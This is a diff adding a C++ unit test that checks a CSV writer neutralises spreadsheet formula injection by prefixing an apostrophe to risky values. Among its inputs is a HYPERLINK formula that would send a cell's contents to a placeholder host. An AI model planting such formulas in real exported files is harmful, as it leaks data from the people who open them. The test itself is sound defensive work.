@@ -67,6 +67,48 @@ TEST(CsvRow, CommasStayInsideAndQuotesAreDoubled)
     EXPECT_NE(line.find(",\"1,000-2,000\","), std::string::npos);
 }
 
+// Values a spreadsheet would run as formulas get an apostrophe inside their quotes;
+// numbers, lone signs and everything else keep their bytes.
+TEST(CsvRow, FormulaGuard)
+{
+    struct Row {
+        const char* name;
+        std::string value;
+        std::string written;
+    };
+    const Row rows[] = {
+        {"Equals", "=1+2", "\"'=1+2\""},
+        {"Plus", "+81 3 1234", "\"'+81 3 1234\""},
+        {"Minus", "-A1", "\"'-A1\""},
+        {"At", "@SUM(A1)", "\"'@SUM(A1)\""},
+        {"Tab", "\tx", "\"'\tx\""},
+        {"CarriageReturn", "\rx", "\"'\rx\""},
+        {"FormulaWithQuotes", "=HYPERLINK(\"http://x?\"&A1,\"a\")",
+         "\"'=HYPERLINK(\"\"http://x?\"\"&A1,\"\"a\"\")\""},
+        {"JapaneseAfterTrigger", Sjis("=詳しく"), "\"'" + Sjis("=詳しく") + "\""},
+        {"MinusDecimal", "-1.5", "\"-1.5\""},
+        {"PlusInteger", "+3", "\"+3\""},
+        {"MinusInteger", "-35", "\"-35\""},
+        {"NoDigitsBeforePoint", "-.5", "\"'-.5\""},
+        {"NoDigitsAfterPoint", "-1.", "\"'-1.\""},
+        {"TwoSigns", "--1", "\"'--1\""},
+        {"Dashes", "--", "\"'--\""},
+        {"LoneMinus", "-", "\"-\""},
+        {"LoneEquals", "=", "\"=\""},
+        {"LeadingBlank", " =1", "\" =1\""},
+        {"FullWidthEquals", Sjis("＝1+2"), "\"" + Sjis("＝1+2") + "\""},
+        {"Japanese", Sjis("麺屋 一"), "\"" + Sjis("麺屋 一") + "\""},
+        {"Empty", "", "\"\""},
+    };
+    for (const Row& row : rows) {
+        PlaceRow place;
+        place[kColIntro] = row.value;
+        const std::string line = FormatCsvRow(place);
+        const std::string prefix = "\"\",\"\",\"\",";
+        EXPECT_EQ(line.substr(prefix.size(), row.written.size() + 1), row.written + ",") << row.name;
+    }
+}
+
 TEST(CsvWriter, EveryLineEndsWithCrLf)
 {
     std::ostringstream out;
